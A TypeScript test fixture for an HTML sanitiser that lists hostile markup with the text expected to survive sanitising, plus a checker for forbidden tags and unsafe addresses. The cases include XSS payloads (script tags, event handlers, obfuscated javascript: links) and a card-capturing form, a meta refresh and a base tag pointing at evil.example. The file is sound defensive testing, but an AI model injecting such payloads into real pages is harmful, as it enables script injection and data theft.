/**
 * Markup an owner or an intruder could post in a notice, and what the sanitiser must leave of it.
 * One table for both sanitisers: the engine's own (checked in Chromium) and the library (checked
 * in a DOM of the tests).
 */

/**
 * Hostile markup: what it tries, the markup, and the text that shows once it is made safe (null
 * where the sanitisers differ: the engine's own drops the text of an element it does not know, the
 * library keeps it).
 */
export const hostileMarkup: ReadonlyArray<readonly [string, string, string | null]> = [
  ['a script tag', '<p>Fair <b>today</b></p><script>window.ran = 1</script>', 'Fair today'],
  ['a picture with onerror', '<img src="x.png" onerror="window.ran = 1">Picture', 'Picture'],
  ['a picture with a javascript: address', '<img src="javascript:window.ran=1">Picture', 'Picture'],
  ['a javascript: link', '<a href="javascript:window.ran=1">Tap</a> here', 'Tap here'],
  ['a javascript: link in mixed case and blanks', '<a href=" JaVaScRiPt:window.ran=1">Tap</a>', 'Tap'],
  ['a javascript: link split by a tab', '<a href="java&#x09;script:window.ran=1">Tap</a>', 'Tap'],
  ['a data: page link', '<a href="data:text/html,<script>1</script>">Open</a>', 'Open'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">Old</a>', 'Old'],
  ['a frame', '<iframe src="https://evil.example/"></iframe>After', 'After'],
  ['an SVG with onload', '<svg onload="window.ran=1"><circle r="5"/></svg>Shape', 'Shape'],
  [
    'a form, its fields and their labels',
    '<form action="https://evil.example/"><input name="card"><button>Pay</button></form>Text',
    'PayText',
  ],
  ['a style sheet', '<style>body { display: none }</style>Visible', 'Visible'],
  ['an overlay by inline style', '<div style="position:fixed;inset:0;z-index:9999">Cover</div>', 'Cover'],
  ["an overlay by the app's own class", '<div class="busy-overlay" id="app">Cover</div>', 'Cover'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">Stay', 'Stay'],
  ['a base address', '<base href="https://evil.example/">Stay', 'Stay'],
  ['a split script tag', '<scr<script>ipt>window.ran=1</script>Rest', null],
  [
    'nested and broken markup',
    '<p><b>bold <i>both</p>plain <a href="https://x.example/"onclick=1>link',
    'bold bothplain link',
  ],
  ['an event handler on a link', '<a href="https://x.example/" onmouseover="window.ran=1">Link</a>', 'Link'],
  ['a link that opens a window of its own', '<a href="https://x.example/" target="_blank">New</a>', 'New'],
  [
    'a toggle handler',
    '<details open ontoggle="window.ran=1"><summary>More</summary>x</details>Done',
    'MorexDone',
  ],
];

/** Markup that keeps its links, pictures and formatting. */
export const friendlyMarkup =
  '<p><strong>From Monday</strong> <em>open</em> <u>late</u><br>' +
  '<a href="https://town.example/library">Library</a> <a href="mailto:desk@town.example">Mail</a> ' +
  '<a href="tel:5550134">Call</a></p><ul><li>One</li></ul><img src="https://town.example/p.png" alt="Quay">';

/** Shown markup as plain data: its elements, their attributes and its text. */
export interface ShownMarkup {
  elements: Array<{ tag: string; attributes: Array<[string, string]> }>;
  text: string;
}

/** Reads what an element shows, in a DOM. */
export function shownMarkup(box: Element): ShownMarkup {
  return {
    elements: [...box.querySelectorAll('*')].map((element) => ({
      tag: element.localName,
      attributes: [...element.attributes].map((attribute) => [attribute.name, attribute.value]),
    })),
    text: box.textContent ?? '',
  };
}

const forbidden = new Set(
  'script style iframe frame object embed form input button textarea select svg math meta link base details'.split(
    ' ',
  ),
);
/** http(s), mailto and tel addresses, and relative ones (no scheme at all). */
const safeAddress = /^(https?:|mailto:|tel:|(?![a-z][a-z0-9+.-]*:))/i;

/** Everything shown that could run, send, load a page or restyle the app. */
export function dangers(shown: ShownMarkup): string[] {
  const found: string[] = [];
  for (const { tag, attributes } of shown.elements) {
    if (forbidden.has(tag)) found.push(tag);
    for (const [name, value] of attributes) {
      if (name.startsWith('on') || ['style', 'class', 'id', 'target'].includes(name)) found.push(name);
      if (['href', 'src', 'xlink:href'].includes(name) && !safeAddress.test(value.trim()))
        found.push(`${name}=${value}`);
    }
  }
  return found;
}
